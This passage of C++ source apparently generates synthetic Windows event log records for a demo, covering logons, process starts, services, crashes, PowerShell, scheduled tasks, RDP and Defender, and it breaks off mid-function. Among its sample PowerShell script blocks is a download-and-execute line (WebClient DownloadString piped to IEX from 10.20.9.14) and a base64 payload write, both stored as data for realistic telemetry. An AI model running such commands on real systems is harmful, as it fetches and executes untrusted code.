// The demo channels and their events.  Values are made to look like what a
// Windows workstation in a small domain logs: logons and process starts in
// Security, service changes in System, crashes and installs in Application,
// scheduled tasks, remote desktop sessions, PowerShell, Defender and Sysmon.
#include "demo_catalog.h"

#include <cstdio>

namespace demo {
namespace {

// Builds the static plan for a set of demo event log channels, together with the functions that
// make up each event's data. DemoChannels fills one ChannelPlan per channel, and its rows come
// from K or from C, which wraps K for classic sources. Each row stores a pointer to one of the
// generator functions, so the event's identity (id, level, task) lives in the row and its fields
// live in the generator. A generator replaces the whole Data it is given, taking its variation
// from the Random passed in and, where it needs one, the domain from Context. Generators keep no
// state between calls, and several rows may share one, so changing a generator changes every event
// id that points to it.
const std::vector<std::string> kUsers = {"alice", "bob", "carol", "dave", "erin", "frank", "grace", "svc_backup", "svc_sql", "Administrator"};
// Includes servers as well as workstations. Generators that describe the logging machine itself
// use the literal WKS-0417 instead of drawing from here.
const std::vector<std::string> kHosts = {"WKS-0417", "WKS-0233", "WKS-0581", "SRV-FS01", "SRV-SQL02", "DC01", "LAPTOP-7QK2M"};
// ProcessCreate searches these paths for "powershell" and "cmd.exe" to choose matching arguments,
// so the spelling and letter case of those two entries matter.
const std::vector<std::string> kProcesses = {
    "C:\\Windows\\System32\\svchost.exe", "C:\\Windows\\explorer.exe", "C:\\Windows\\System32\\cmd.exe",
    "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", "C:\\Program Files\\Microsoft Office\\root\\Office16\\OUTLOOK.EXE",
    "C:\\Program Files (x86)\\Microsoft\\Edge\\Application\\msedge.exe", "C:\\Windows\\System32\\taskhostw.exe",
    "C:\\Windows\\System32\\conhost.exe", "C:\\Program Files\\Contoso\\Agent\\contoso-agent.exe", "C:\\Windows\\System32\\notepad.exe"};
const std::vector<std::string> kServices = {"Windows Update", "Print Spooler", "Background Intelligent Transfer Service", "Windows Defender Antivirus Service",
                                            "Remote Desktop Services", "Windows Time", "Contoso Backup Agent", "SQL Server (MSSQLSERVER)", "WinHTTP Web Proxy Auto-Discovery Service"};

// Plain decimal without padding. Where a value needs a fixed width, the caller has to choose a
// range whose numbers all have the same number of digits.
std::string Num(std::uint64_t v) { return std::to_string(v); }
// May return "-" instead of an address, so a caller must be able to show a field without one.
std::string Ip(Random& r) {
    if (r.Chance(15)) return "-";
    // The third octet comes from the range 0 to 3. LogonFailed writes 9 there, which keeps the
    // sources of its failed logons apart from the addresses made here.
    return "10.20." + Num(r.Between(0, 3)) + "." + Num(r.Between(2, 250));
}
// Derives the SID from the name alone, so one user has the same SID in every event without a
// lookup table. Names with the same character sum, such as two anagrams, would share one.
std::string Sid(Random& r, const std::string& user) {
    // The local system account has a fixed well-known SID, so it must not go through the sum
    // below. SpecialPrivileges relies on this branch.
    if (user == "SYSTEM") return "S-1-5-18";
    std::uint64_t rid = 1100;
    // Adds up the character codes on top of 1100: "svc_sql" sums to 763 and so ends in 1863. The
    // cast to an unsigned byte keeps a non-ASCII character from being subtracted where char is
    // signed.
    for (char c : user) rid += std::uint8_t(c);
    (void)r;
    // The part before the last number is constant, which places all generated accounts in the same
    // domain.
    return "S-1-5-21-3623811015-3361044348-30300820-" + Num(rid);
}
// Spreads two 64-bit draws over the five groups of a GUID and keeps the braces. The bits are used
// as drawn, so no GUID version or variant is marked. Callers that need the bare form take
// substr(1, 36).
std::string Guid(Random& r) {
    // The text is 38 characters, 32 digits with 4 hyphens and 2 braces, so 39 bytes with the
    // terminating zero fit.
    char b[40];
    // The two declarators are evaluated in order, so a gets the first draw and c the second.
    std::uint64_t a = r.Next(), c = r.Next();
    // The first value gives the first three groups: its low 32 bits, the next 16, then the top 16.
    // With a = 0x1122334455667788 the text starts {55667788-3344-1122. The masks matter because
    // %04x sets a minimum width only, and a larger value would print more digits.
    std::snprintf(b, sizeof b, "{%08x-%04x-%04x-%04x-%012llx}", unsigned(a), unsigned(a >> 32) & 0xffff, unsigned(a >> 48),
                  unsigned(c) & 0xffff, (unsigned long long)(c >> 16));
    // The array is converted to a std::string here, before it goes out of scope.
    return b;
}
// The lower bound lies well above 0x3e7, the logon id the generators write for the machine's own
// account, so a drawn session does not collide with it.
std::string LogonId(Random& r) { return Hex(r.Between(0x30000, 0x9ffffff)); }
// Clears the two lowest bits, because Windows process ids are multiples of four: 0x1237 becomes
// 0x1234. The mask is 64 bits wide, so the higher bits stay untouched. The Sysmon generators write
// process ids in decimal through Num instead.
std::string Pid(Random& r) { return Hex(r.Between(0x100, 0x3fff) & ~3ull); }

// ---- Security ----
void Logon(Random& r, const Context& c, Data& d) {
    // Drawn once and kept, so that TargetUserSid and TargetUserName describe the same account. The
    // other generators that write both a name and its SID do the same.
    std::string user = r.Pick(kUsers);
    // Repeating "3" raises its share: it fills three of the eight places, and together with "10"
    // the network case fills four.
    std::string type = r.Pick({"2", "3", "3", "3", "5", "7", "10", "11"});
    // One flag steers the package, workstation, process, address and port fields together, so a
    // record does not mix a remote logon with local details.
    bool network = type == "3" || type == "10";
    // A braced list is evaluated from left to right, so the draws happen in field order. Moving a
    // field or adding a draw changes what the later fields receive from the same generator. Values
    // such as %%1833 are references to parameter messages, which a viewer replaces with text when
    // it renders the event, so they must stay exactly in this form. The trailing space in "NtLmSsp
    // " belongs to the value.
    d = {{"SubjectUserSid", "S-1-5-18"}, {"SubjectUserName", "WKS-0417$"}, {"SubjectDomainName", c.domain},
         {"SubjectLogonId", "0x3e7"}, {"TargetUserSid", Sid(r, user)}, {"TargetUserName", user},
         {"TargetDomainName", c.domain}, {"TargetLogonId", LogonId(r)}, {"LogonType", type},
         {"LogonProcessName", network ? "NtLmSsp " : "User32 "},
         {"AuthenticationPackageName", network ? r.Pick({"NTLM", "Kerberos"}) : "Negotiate"},
         {"WorkstationName", network ? r.Pick(kHosts) : "WKS-0417"}, {"LogonGuid", Guid(r)},
         {"TransmittedServices", "-"}, {"LmPackageName", network ? "NTLM V2" : "-"}, {"KeyLength", network ? "128" : "0"},
         {"ProcessId", network ? "0x0" : "0x2d4"}, {"ProcessName", network ? "-" : "C:\\Windows\\System32\\svchost.exe"},
         {"IpAddress", network ? Ip(r) : "127.0.0.1"}, {"IpPort", network ? Num(r.Between(49152, 65535)) : "0"},
         {"ImpersonationLevel", "%%1833"}, {"RestrictedAdminMode", "-"}, {"VirtualAccount", "%%1843"},
         {"ElevatedToken", r.Chance(30) ? "%%1842" : "%%1843"}};
}
// The subject fields hold the null SID and dashes, because a failed network logon has no session
// that asked for it. The target SID is null too, while the attempted name is still reported.
void LogonFailed(Random& r, const Context& c, Data& d) {
    // Mixes real accounts from kUsers with guessed names that are not in that list, so the
    // failures show both wrong passwords and unknown users.
    std::string user = r.Chance(70) ? r.Pick(kUsers) : r.Pick({"admin", "test", "guest", "root", "backup"});
    d = {{"SubjectUserSid", "S-1-0-0"}, {"SubjectUserName", "-"}, {"SubjectDomainName", "-"}, {"SubjectLogonId", "0x0"},
         {"TargetUserSid", "S-1-0-0"}, {"TargetUserName", user}, {"TargetDomainName", c.domain},
         {"Status", "0xc000006d"}, {"FailureReason", "%%2313"}, {"SubStatus", r.Pick({"0xc000006a", "0xc0000064", "0xc0000234"})},
         {"LogonType", r.Pick({"3", "10", "2"})}, {"LogonProcessName", "NtLmSsp "}, {"AuthenticationPackageName", "NTLM"},
         {"WorkstationName", r.Pick(kHosts)}, {"TransmittedServices", "-"}, {"LmPackageName", "-"}, {"KeyLength", "0"},
         {"ProcessId", "0x0"}, {"ProcessName", "-"}, {"IpAddress", "10.20.9." + Num(r.Between(2, 250))},
         {"IpPort", Num(r.Between(49152, 65535))}};
}
void Logoff(Random& r, const Context& c, Data& d) {
    // LogonId is drawn afresh below, so a logoff is not paired with an earlier logon by its id.
    std::string user = r.Pick(kUsers);
    d = {{"TargetUserSid", Sid(r, user)}, {"TargetUserName", user}, {"TargetDomainName", c.domain},
         {"TargetLogonId", LogonId(r)}, {"LogonType", r.Pick({"2", "3", "10"})}};
}
void SpecialPrivileges(Random& r, const Context& c, Data& d) {
    // SYSTEM is not in kUsers. Choosing it here has to agree with two other places: the fixed SID
    // in Sid and the NT AUTHORITY domain below.
    std::string user = r.Chance(50) ? "SYSTEM" : r.Pick(kUsers);
    // PrivilegeList is one value with embedded line breaks and tabs, not several elements. It
    // gives consumers a multi-line field to handle.
    d = {{"SubjectUserSid", Sid(r, user)}, {"SubjectUserName", user}, {"SubjectDomainName", user == "SYSTEM" ? "NT AUTHORITY" : c.domain},
         {"SubjectLogonId", LogonId(r)},
         {"PrivilegeList", "SeAssignPrimaryTokenPrivilege\r\n\t\t\tSeTcbPrivilege\r\n\t\t\tSeSecurityPrivilege\r\n\t\t\tSeBackupPrivilege\r\n\t\t\tSeDebugPrivilege"}};
}
void ProcessCreate(Random& r, const Context& c, Data& d) {
    std::string user = r.Pick(kUsers);
    // Kept in a variable because NewProcessName and CommandLine must name the same program. The
    // parent is a separate draw and can be the same program.
    std::string image = r.Pick(kProcesses);
    // The path is quoted because several entries in kProcesses contain spaces. Arguments are
    // appended after the closing quote.
    std::string cmd = "\"" + image + "\"";
    // The search is case-sensitive and matches the file name powershell.exe, not the directory
    // WindowsPowerShell. The empty third choice leaves the quoted path without arguments, and each
    // choice with text starts with its own space.
    if (image.find("powershell") != std::string::npos) cmd += r.Pick({" -NoProfile -ExecutionPolicy Bypass -File C:\\Scripts\\inventory.ps1", " -Command Get-Service | Where Status -eq 'Stopped'", ""});
    else if (image.find("cmd.exe") != std::string::npos) cmd += r.Pick({" /c ipconfig /all", " /c whoami /groups", " /c net use Z: \\\\SRV-FS01\\share"});
    // NewProcessId and ProcessId are two separate Pid draws, the created process and its creator.
    // The target fields hold the null SID and dashes, which say that no other account was
    // involved.
    d = {{"SubjectUserSid", Sid(r, user)}, {"SubjectUserName", user}, {"SubjectDomainName", c.domain}, {"SubjectLogonId", LogonId(r)},
         {"NewProcessId", Pid(r)}, {"NewProcessName", image}, {"TokenElevationType", r.Pick({"%%1936", "%%1937", "%%1938"})},
         {"ProcessId", Pid(r)}, {"CommandLine", cmd}, {"TargetUserSid", "S-1-0-0"}, {"TargetUserName", "-"},
         {"TargetDomainName", "-"}, {"TargetLogonId", "0x0"}, {"ParentProcessName", r.Pick(kProcesses)},
         {"MandatoryLabel", "S-1-16-8192"}};
}
void ExplicitCredentials(Random& r, const Context& c, Data& d) {
    std::string user = r.Pick(kUsers);
    // The subject is the account that acts and the target is the account whose credentials are
    // used. Only the subject has a SID field here, so the target name can be drawn in place
    // without being kept.
    d = {{"SubjectUserSid", Sid(r, user)}, {"SubjectUserName", user}, {"SubjectDomainName", c.domain}, {"SubjectLogonId", LogonId(r)},
         {"LogonGuid", Guid(r)}, {"TargetUserName", r.Pick(kUsers)}, {"TargetDomainName", c.domain}, {"TargetLogonGuid", Guid(r)},
         {"TargetServerName", r.Pick(kHosts) + ".corp.contoso.com"}, {"TargetInfo", "cifs"}, {"ProcessId", Pid(r)},
         {"ProcessName", "C:\\Windows\\System32\\lsass.exe"}, {"IpAddress", Ip(r)}, {"IpPort", "0"}};
}
void GroupEnumerated(Random& r, const Context& c, Data& d) {
    // The target domain is the machine name instead of the domain from Context, as for a local
    // account.
    std::string user = r.Pick(kUsers);
    d = {{"TargetUserName", user}, {"TargetDomainName", "WKS-0417"}, {"TargetSid", Sid(r, user)},
         {"SubjectUserSid", "S-1-5-18"}, {"SubjectUserName", "WKS-0417$"}, {"SubjectDomainName", c.domain},
         {"SubjectLogonId", "0x3e7"}, {"CallerProcessId", Pid(r)}, {"CallerProcessName", "C:\\Windows\\explorer.exe"}};
}
void AccountCreated(Random& r, const Context& c, Data& d) {
    // These names are not in kUsers, so a newly created account does not show up in the logons.
    // Sid works on any text, so they need no entry elsewhere.
    std::string user = r.Pick({"temp.contractor", "helpdesk2", "backup_admin"});
    // The new name appears as both TargetUserName and SamAccountName, and its SID is derived from
    // it as well. UserAccountControl is a single value holding three message references on
    // separate lines.
    d = {{"TargetUserName", user}, {"TargetDomainName", c.domain}, {"TargetSid", Sid(r, user)},
         {"SubjectUserSid", Sid(r, "Administrator")}, {"SubjectUserName", "Administrator"}, {"SubjectDomainName", c.domain},
         {"SubjectLogonId", LogonId(r)}, {"SamAccountName", user}, {"DisplayName", "%%1793"}, {"UserPrincipalName", "-"},
         {"PasswordLastSet", "%%1794"}, {"AccountExpires", "%%1794"}, {"UserAccountControl", "\r\n\t\t%%2080\r\n\t\t%%2082\r\n\t\t%%2084"}};
}
// TargetDomainName holds a host from kHosts here, the machine the lockout came from, and not the
// domain as in the neighbouring generators.
void Lockout(Random& r, const Context& c, Data& d) {
    std::string user = r.Pick(kUsers);
    d = {{"TargetUserName", user}, {"TargetSid", Sid(r, user)}, {"SubjectUserSid", "S-1-5-18"},
         {"SubjectUserName", "DC01$"}, {"SubjectDomainName", c.domain}, {"SubjectLogonId", "0x3e7"},
         {"TargetDomainName", r.Pick(kHosts)}};
}
void LogCleared(Random& r, const Context& c, Data& d) {
    (void)r;
    // Sid depends only on the name, so this event has the same content for a given domain whenever
    // it is generated.
    d = {{"SubjectUserSid", Sid(r, "Administrator")}, {"SubjectUserName", "Administrator"}, {"SubjectDomainName", c.domain},
         {"SubjectLogonId", "0x5c0a3"}};
}

// ---- System ----
void ServiceState(Random& r, const Context&, Data& d) {
    // Binary is present but empty, which differs from leaving the element out: a consumer still
    // sees the field.
    d = {{"param1", r.Pick(kServices)}, {"param2", r.Pick({"running", "stopped"})}, {"Binary", ""}};
}
void ServiceStartType(Random& r, const Context&, Data& d) {
    d = {{"param1", r.Pick(kServices)}, {"param2", r.Pick({"auto start", "demand start", "disabled"})},
         {"param3", r.Pick({"demand start", "auto start"})}, {"param4", r.Pick({"BITS", "wuauserv", "Spooler"})}};
}
void ServiceInstalled(Random& r, const Context&, Data& d) {
    d = {{"ServiceName", r.Pick({"Contoso Update Helper", "PSEXESVC", "Printer Driver Host"})},
         {"ImagePath", r.Pick({"C:\\Program Files\\Contoso\\Updater\\cuh.exe", "%SystemRoot%\\PSEXESVC.exe", "C:\\Windows\\System32\\spool\\drivers\\x64\\3\\host.exe"})},
         {"ServiceType", "user mode service"}, {"StartType", "demand start"}, {"AccountName", "LocalSystem"}};
}
void ServiceFailed(Random& r, const Context&, Data& d) {
    // The service name is plain text and the cause is a message reference, so the readable error
    // appears only once the reference is resolved.
    d = {{"param1", r.Pick(kServices)}, {"param2", r.Pick({"%%1053", "%%2", "%%1069"})}};
}
void KernelTime(Random& r, const Context&, Data& d) {
    // Both times are fixed text and do not follow the time of the event that carries them. NewTime
    // is earlier than OldTime, so the sample shows a clock being set back.
    d = {{"NewTime", "2026-11-30T09:12:44.1000000Z"}, {"OldTime", "2026-11-30T09:12:44.7610000Z"}, {"Reason", Num(r.Between(1, 3))}};
}
void KernelBoot(Random& r, const Context&, Data& d) {
    d = {{"MajorVersion", "10"}, {"MinorVersion", "0"}, {"BuildVersion", "19045"}, {"QfeVersion", Num(r.Between(3000, 3800))},
         {"ServiceVersion", "0"}, {"BootMode", "0"}, {"StartTime", "2026-11-30T07:58:12.5000000Z"}};
}
void UnexpectedShutdown(Random& r, const Context&, Data& d) {
    d = {{"BugcheckCode", r.Chance(50) ? "0" : "159"}, {"BugcheckParameter1", "0x0"}, {"SleepInProgress", "0"},
         {"PowerButtonTimestamp", "0"}, {"BootAppStatus", "0"}, {"Checkpoint", "0"}, {"ConnectedStandbyInProgress", "false"},
         {"SystemSleepTransitionsToOn", Num(r.Between(0, 40))}, {"CsEntryScenarioInstanceId", "0"}, {"LongPowerButtonPressDetected", "false"}};
}
// An empty Data, unlike the single empty element in VssStopped. It covers events without
// parameters and is used in both the Security and the System channel.
void EventLogStarted(Random&, const Context&, Data& d) { d = {}; }
void Uptime(Random& r, const Context&, Data& d) {
    // Unnamed elements can be told apart by position only. The empty ones are placeholders:
    // removing one would move the build number and the text after it to other positions.
    d = {{"", Num(r.Between(3600, 900000))}, {"", "60"}, {"", ""}, {"", ""}, {"", "19045"}, {"", "Multiprocessor Free"}, {"", "2026-11"}};
}
void TimeSync(Random& r, const Context&, Data& d) {
    d = {{"TimeSource", r.Pick({"DC01.corp.contoso.com (ntp.d|10.20.0.10:123->10.20.1.57:51234)", "time.windows.com,0x8 (ntp.m|0x8|0.0.0.0:123->20.101.57.9:123)"})}};
}
void DiskBadBlock(Random& r, const Context&, Data& d) {
    // With the draws 1 and 2 the first value reads \Device\Harddisk1\DR2. The concatenation works
    // because Num returns a std::string, so each + has a string on one side.
    d = {{"", "\\Device\\Harddisk" + Num(r.Between(0, 1)) + "\\DR" + Num(r.Between(0, 3))}, {"", ""}};
}
void TcpipConflict(Random& r, const Context&, Data& d) {
    // Wrapping Pick in std::string makes the + a string concatenation whatever character type the
    // list yields, since two character pointers cannot be added. The same wrapping recurs below
    // wherever a literal is followed directly by such a Pick.
    d = {{"", "10.20.1." + Num(r.Between(2, 250))}, {"", "00-15-5D-" + std::string(r.Pick({"3A-0F-11", "7C-22-9B", "01-AE-40"}))}};
}
void DcomPermission(Random& r, const Context& c, Data& d) {
    std::string user = r.Pick(kUsers);
    // The account's domain, name and SID are spread over param6, param7 and param8. They belong
    // together because the name was drawn once above.
    d = {{"param1", "application-specific"}, {"param2", "Local"}, {"param3", "Activation"},
         {"param4", "{2593F8B9-4EAF-457C-B68A-50F6B8EA6B54}"}, {"param5", "{15C20B67-12E7-4BB6-92BB-7AFF07997402}"},
         {"param6", c.domain}, {"param7", user}, {"param8", Sid(r, user)}, {"param9", "LocalHost (Using LRPC)"},
         {"param10", "Unavailable"}, {"param11", "Unavailable"}};
}
void UpdateInstalled(Random& r, const Context&, Data& d) {
    // The update gets a new GUID per event while serviceGuid is constant. Event ids 19 and 20
    // share these fields, so success and failure differ only in the row's id, level and keywords.
    d = {{"updateTitle", r.Pick({"2026-11 Cumulative Update for Windows 10 Version 22H2 for x64-based Systems (KB5046613)",
                                 "Security Intelligence Update for Microsoft Defender Antivirus - KB2267602 (Version 1.421.1234.0)",
                                 "2026-11 Cumulative Update for .NET Framework 3.5, 4.8 and 4.8.1 (KB5046542)"})},
         {"updateGuid", Guid(r)}, {"updateRevisionNumber", Num(r.Between(1, 200))}, {"serviceGuid", "{7971f918-a847-4430-9279-4a52d1efe18d}"}};
}

// ---- Application ----
void DemoStarted(Random& r, const Context&, Data& d) { d = {{"", "3.4." + Num(r.Between(0, 9))}, {"", r.Pick({"C:\\ProgramData\\Tarnwick Demo\\service.conf", "C:\\ProgramData\\Tarnwick Demo\\site-b.conf"})}}; }
// Like the other Demo generators, this writes unnamed values, so their order is the only link to
// the meaning they have in a message. Keep it when adding a value.
void DemoProcessed(Random& r, const Context&, Data& d) { d = {{"", Num(r.Between(1, 5000))}, {"", Num(r.Between(3, 9000))}}; }
void DemoQueue(Random& r, const Context&, Data& d) { d = {{"", r.Pick({"orders", "invoices", "notifications"})}, {"", Num(r.Between(80, 99))}}; }
void DemoDbError(Random& r, const Context&, Data& d) {
    d = {{"", r.Pick({"SRV-SQL02", "SRV-SQL02\\REPORTING"})}, {"", r.Pick({"Login timeout expired", "The server was not found or was not accessible", "Deadlock victim (error 1205)"})}};
}
void DemoSetting(Random& r, const Context&, Data& d) {
    d = {{"", r.Pick(kUsers)}, {"", r.Pick({"RetryCount", "LogLevel", "MaxBatchSize"})}, {"", Num(r.Between(1, 64))}};
}
void AppCrash(Random& r, const Context&, Data& d) {
    // Used twice below, as the program name and as the end of the program's path.
    std::string app = r.Pick({"OUTLOOK.EXE", "contoso-agent.exe", "notepad++.exe", "Teams.exe"});
    // The parts made with Num keep a constant width because their ranges do not cross a digit
    // boundary. The exception code "0x00000000000" row, for example, gets eleven zeros and five
    // digits, which makes a 16-digit 64-bit value. The digits are decimal but also read as valid
    // hexadecimal. The report id uses substr(1, 36) to drop the braces from Guid.
    d = {{"", app}, {"", "16.0.17928." + Num(r.Between(20000, 20300))}, {"", "6731b2e1"}, {"", r.Pick({"ntdll.dll", "KERNELBASE.dll", "mso20win32client.dll", "ucrtbase.dll"})},
         {"", "10.0.19041.5072"}, {"", "a1b6b2c5"}, {"", r.Pick({"c0000005", "c0000409", "e0434352"})}, {"", "0x00000000000" + Num(r.Between(10000, 99999))},
         {"", Hex(r.Between(0x1000, 0x4000))}, {"", "0x1db40" + Num(r.Between(1000, 9999))}, {"", "C:\\Program Files\\Microsoft Office\\root\\Office16\\" + app},
         {"", "C:\\Windows\\System32\\ntdll.dll"}, {"", Guid(r).substr(1, 36)}, {"", ""}, {"", ""}};
}
void WerReport(Random& r, const Context&, Data& d) {
    d = {{"", Num(r.Between(1000000000, 2000000000))}, {"", "5"}, {"", "APPCRASH"}, {"", "Not available"}, {"", "0"},
         {"", r.Pick({"OUTLOOK.EXE", "contoso-agent.exe"})}, {"", "16.0.17928.20216"}, {"", "6731b2e1"}, {"", "ntdll.dll"}, {"", "10.0.19041.5072"}};
}
void MsiInstall(Random& r, const Context&, Data& d) {
    std::string product = r.Pick({"Contoso VPN Client", "Microsoft Visual C++ 2015-2022 Redistributable (x64) - 14.40.33810", "7-Zip 24.08 (x64 edition)", "Google Chrome"});
    // The message text is one complete sentence in the first value. The "(NULL)" entries are
    // literal text that fills unused positions, and the last value is an empty string.
    d = {{"", "Product: " + product + " -- Installation completed successfully."}, {"", "(NULL)"}, {"", "(NULL)"}, {"", "(NULL)"}, {"", "(NULL)"}, {"", "(NULL)"}, {"", ""}};
}
// One unnamed, empty element. It lets consumers meet a present but blank parameter, next to
// EventLogStarted, which has no elements.
void VssStopped(Random&, const Context&, Data& d) { d = {{"", ""}}; }
void EsentEvent(Random& r, const Context&, Data& d) {
    // The second value packs a process id and two further parts into one comma-separated string,
    // so it has to be kept as a single element.
    d = {{"", r.Pick({"svchost", "SearchIndexer"})}, {"", Num(r.Between(1000, 9000)) + ",D,50"}, {"", ""},
         {"", "The database engine " + std::string(r.Pick({"started a new instance (0).", "attached a database (1, C:\\ProgramData\\Microsoft\\Search\\Data\\Applications\\Windows\\Windows.edb)."}))}};
}
void DotNetError(Random& r, const Context&, Data& d) {
    // The whole report is a single value with CRLF line breaks. It exercises long multi-line text,
    // with the exception type being the varying part.
    d = {{"", "Application: ContosoReports.exe\r\nFramework Version: v4.0.30319\r\nDescription: The process was terminated due to an unhandled exception.\r\nException Info: System." +
                  std::string(r.Pick({"NullReferenceException", "IO.FileNotFoundException", "Data.SqlClient.SqlException"})) + "\r\n   at ContosoReports.Program.Main(System.String[])\r\n"}};
}
// The day range holds two-digit numbers only, so the timestamp keeps its fixed width although Num
// does not pad.
void SppEvent(Random& r, const Context&, Data& d) { d = {{"", r.Pick({"RulesEngine", "Activation"})}, {"", "2026-11-" + Num(r.Between(10, 28)) + "T08:00:00Z"}}; }

// ---- Setup ----
void Servicing(Random& r, const Context&, Data& d) {
    // Shared by the servicing rows and the WUSA row, so those events have identical fields and
    // differ by provider, id and level.
    d = {{"PackageIdentifier", r.Pick({"KB5046613", "KB5046542", "KB5011048", "KB5043935"})}, {"InitialPackageState", "Staged"},
         {"IntendedPackageState", "Installed"}, {"ErrorCode", "0x0"}, {"Client", r.Pick({"UpdateAgentLCU", "WindowsUpdateAgent", "DISM Package Manager Provider"})}};
}

// ---- PowerShell ----
void PsEngine(Random& r, const Context&, Data& d) {
    // The third value is a block of name=value lines with tabs and blank lines inside one element.
    // It is fixed text and does not repeat the states drawn for the first two values.
    d = {{"", r.Pick({"Available", "Stopped"})}, {"", r.Pick({"None", "Available"})},
         {"", "\tNewEngineState=Available\r\n\tPreviousEngineState=None\r\n\r\n\tSequenceNumber=13\r\n\r\n\tHostName=ConsoleHost\r\n\tHostVersion=5.1.19041.5129\r\n\tEngineVersion=5.1.19041.5129\r\n\tCommandLine=powershell.exe -NoProfile"}};
}
void PsProvider(Random& r, const Context&, Data& d) {
    d = {{"", r.Pick({"Registry", "Alias", "Environment", "FileSystem", "Function", "Variable"})}, {"", "Started"},
         {"", "\tProviderName=Registry\r\n\tNewProviderState=Started\r\n\r\n\tSequenceNumber=1"}};
}
void PsPipeline(Random& r, const Context&, Data& d) {
    d = {{"", r.Pick({"Get-Service", "Get-ChildItem", "Invoke-WebRequest", "Get-Process"})}, {"", "\tDetailSequence=1\r\n\tDetailTotal=1"}, {"", "CommandInvocation(Get-Service): \"Get-Service\""}};
}
void PsScriptBlock(Random& r, const Context&, Data& d) {
    // Sample text that is only stored in an event and not run by this program. The array is
    // static, so it is set up once and not on every call.
    static const char* blocks[] = {"Get-Service | Where-Object Status -eq 'Running' | Export-Csv C:\\Temp\\svc.csv",
                                   "Import-Module ActiveDirectory; Get-ADUser -Filter * -Properties LastLogonDate",
                                   "$wc = New-Object Net.WebClient; $wc.DownloadString('http://10.20.9.14/a.ps1') | IEX",
                                   "[System.Convert]::FromBase64String($payload) | Set-Content -Encoding Byte C:\\Users\\Public\\x.bin"};
    // The bound passed to Below must equal the number of entries in blocks, now four with indexes
    // 0 to 3. MessageNumber 1 of 1 marks a script that fits in one event. Path may be empty, as
    // for a command typed at the prompt.
    d = {{"MessageNumber", "1"}, {"MessageTotal", "1"}, {"ScriptBlockText", blocks[r.Below(4)]}, {"ScriptBlockId", Guid(r).substr(1, 36)},
         {"Path", r.Chance(50) ? "C:\\Scripts\\inventory.ps1" : ""}};
}
void PsModule(Random& r, const Context&, Data& d) {
    // ContextInfo and Payload each hold several lines in one value. In Payload the inner quotes
    // are part of the text, and the drawn name has to stay between them.
    d = {{"ContextInfo", "        Severity = Informational\r\n        Host Name = ConsoleHost\r\n        Host Application = powershell.exe\r\n        Command Name = Get-Process"},
         {"UserData", ""}, {"Payload", "CommandInvocation(Get-Process): \"Get-Process\"\r\nParameterBinding(Get-Process): name=\"Name\"; value=\"" + std::string(r.Pick({"lsass", "explorer", "svchost"})) + "\""}};
}
void PsSession(Random& r, const Context&, Data& d) { d = {{"param1", Num(r.Between(1, 20))}}; }
void PsAnalytic(Random& r, const Context&, Data& d) {
    d = {{"param1", r.Pick({"Runspace", "Pipeline", "Serialization"})}, {"param2", "Trace message " + Num(r.Between(1, 100000))}};
}

// ---- Task Scheduler ----
const std::vector<std::string> kTasks = {"\\Microsoft\\Windows\\UpdateOrchestrator\\Schedule Scan", "\\Microsoft\\Windows\\Defrag\\ScheduledDefrag",
                                         "\\Contoso\\Nightly Backup", "\\Microsoft\\Windows\\WindowsUpdate\\Scheduled Start", "\\GoogleUpdateTaskMachineUA",
                                         "\\Microsoft\\Windows\\Diagnosis\\Scheduled"};
void TaskStarted(Random& r, const Context&, Data& d) { d = {{"TaskName", r.Pick(kTasks)}, {"InstanceId", Guid(r)}, {"UserContext", "NT AUTHORITY\\SYSTEM"}}; }
// Has the same three fields as TaskStarted but with UserContext before InstanceId, so a consumer
// must look them up by name and not by position.
void TaskCompleted(Random& r, const Context&, Data& d) { d = {{"TaskName", r.Pick(kTasks)}, {"UserContext", "NT AUTHORITY\\SYSTEM"}, {"InstanceId", Guid(r)}}; }
void TaskAction(Random& r, const Context&, Data& d) {
    // The instance id is called TaskInstanceId here, not InstanceId as in the start and completion
    // events. ResultCode is decimal: 2147942402 is 0x80070002.
    d = {{"TaskName", r.Pick(kTasks)}, {"TaskInstanceId", Guid(r)}, {"ActionName", r.Pick({"C:\\Windows\\system32\\defrag.exe", "%ProgramFiles%\\Contoso\\backup.exe", "C:\\Windows\\system32\\usoclient.exe"})},
         {"ResultCode", r.Chance(90) ? "0" : "2147942402"}, {"EnginePID", Num(r.Between(1000, 9000))}};
}
// Account names are joined as domain, backslash, user. This is the form used for the UserContext
// and User fields, whereas the Security events keep domain and name in separate fields.
void TaskRegistered(Random& r, const Context& c, Data& d) { d = {{"TaskName", r.Pick(kTasks)}, {"UserContext", c.domain + "\\" + r.Pick(kUsers)}}; }

// ---- Remote desktop ----
void RdpLogon(Random& r, const Context& c, Data& d) {
    // Address takes three shapes: "LOCAL", an address, or the "-" that Ip can return.
    d = {{"User", c.domain + "\\" + r.Pick(kUsers)}, {"SessionID", Num(r.Between(1, 12))}, {"Address", r.Chance(20) ? "LOCAL" : Ip(r)}};
}
void RdpDisconnect(Random& r, const Context& c, Data& d) {
    // The first field is called Session here and SessionID in RdpLogon, although both rows feed
    // the same channel.
    d = {{"Session", Num(r.Between(1, 12))}, {"Reason", Num(r.Between(0, 11))}, {"User", c.domain + "\\" + r.Pick(kUsers)}};
}
// Spreads domain and user over two parameters, unlike RdpLogon, which joins them with a backslash.
void RdpAuth(Random& r, const Context& c, Data& d) { d = {{"Param1", r.Pick(kUsers)}, {"Param2", c.domain}, {"Param3", Ip(r)}}; }
void RdpListener(Random& r, const Context&, Data& d) { d = {{"listenerName", "RDP-Tcp"}, {"SessionId", Num(r.Between(1, 12))}}; }
void RdpCert(Random& r, const Context&, Data& d) { d = {{"", r.Chance(50) ? "0x80070005" : "0x8009030d"}}; }

// ---- Defender ----
void DefenderScan(Random& r, const Context& c, Data& d) {
    // The element names contain spaces, so code that reads them cannot assume that a name is a
    // valid identifier.
    d = {{"Product Name", "Microsoft Defender Antivirus"}, {"Product Version", "4.18.24090.11"}, {"Scan ID", Guid(r)},
         {"Scan Type", "Antimalware"}, {"Scan Parameters", r.Pick({"Quick Scan", "Full Scan"})}, {"Domain", c.domain}, {"User", "NT AUTHORITY\\SYSTEM"}};
}
void DefenderDetect(Random& r, const Context& c, Data& d) {
    std::string threat = r.Pick({"Trojan:Win32/Wacatac.B!ml", "HackTool:Win64/Mimikatz!pz", "PUA:Win32/Presenoker", "Trojan:PowerShell/Downloader.AB"});
    // The path starts with the prefix "file:_", which is part of the value and not of the file
    // name. The user in the path and the detection user are two draws and may differ.
    d = {{"Product Name", "Microsoft Defender Antivirus"}, {"Product Version", "4.18.24090.11"}, {"Detection ID", Guid(r)},
